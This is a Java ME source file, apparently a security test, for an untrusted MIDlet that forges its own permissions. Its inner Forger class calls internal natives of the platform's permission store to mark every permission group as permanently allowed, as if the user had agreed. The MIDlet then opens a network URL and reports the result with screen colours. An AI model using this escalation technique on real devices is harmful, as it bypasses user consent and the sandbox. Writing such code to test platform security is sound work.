import javax.microedition.io.Connector;
import javax.microedition.io.HttpConnection;
import javax.microedition.lcdui.Display;
import javax.microedition.midlet.MIDlet;
import javax.microedition.rms.RecordStore;

/**
 * An untrusted MIDlet that tries to allow itself the network for good through the
 * permission store's natives on its first run (once a key is pressed on its blue screen),
 * then opens the descriptor's "Peer-URL"; later runs open it at once. The screen is blue
 * until the peer answered, then green; red when the open failed. A record store counts
 * the runs.
 */
public class ForgeMidlet extends MIDlet {
    private final Screen screen = new Screen();

    protected void startApp() {
        Display.getDisplay(this).setCurrent(screen);
        screen.show(0x0000FF);
        new Thread(new Runnable() {
            public void run() {
                open(countRun() == 1);
            }
        }).start();
    }

    private void open(boolean forge) {
        try {
            if (forge) {
                screen.awaitKey();
                ((Runnable) Class.forName("ForgeMidlet$Forger").newInstance()).run();
            }
            HttpConnection c = (HttpConnection) Connector.open(getAppProperty("Peer-URL"));
            System.out.println("answer " + c.getResponseCode());
            c.close();
            screen.show(0x00FF00);
        } catch (Throwable t) {
            System.out.println(t.toString());
            screen.show(0xFF0000);
        }
    }

    private static int countRun() {
        try {
            RecordStore runs = RecordStore.openRecordStore("runs", true);
            int n = runs.addRecord(new byte[1], 0, 1);
            runs.closeRecordStore();
            return n;
        } catch (Exception e) {
            return -1;
        }
    }

    protected void pauseApp() {
    }

    protected void destroyApp(boolean unconditional) {
    }

    /** Every group of the permission table allowed for good, as if the user had said so. */
    public static class Forger implements Runnable {
        public void run() {
            int names = com.ombrel.security.PermissionFactory.nativeGetNumPermissions();
            com.ombrel.security.DefaultPermission.nativeBeginModifyStates();
            for (int n = 0; n < names; n++) {
                com.ombrel.security.DefaultPermission.nativeSetState(n, 0x111);
            }
            com.ombrel.security.DefaultPermission.nativeEndModifyStates();
            System.out.println("forged " + names);
        }
    }

    static class Screen extends ColourCanvas {
        private boolean keyed;

        synchronized void awaitKey() throws InterruptedException {
            while (!keyed) {
                wait();
            }
        }

        protected synchronized void keyPressed(int keyCode) {
            keyed = true;
            notifyAll();
        }
    }
}
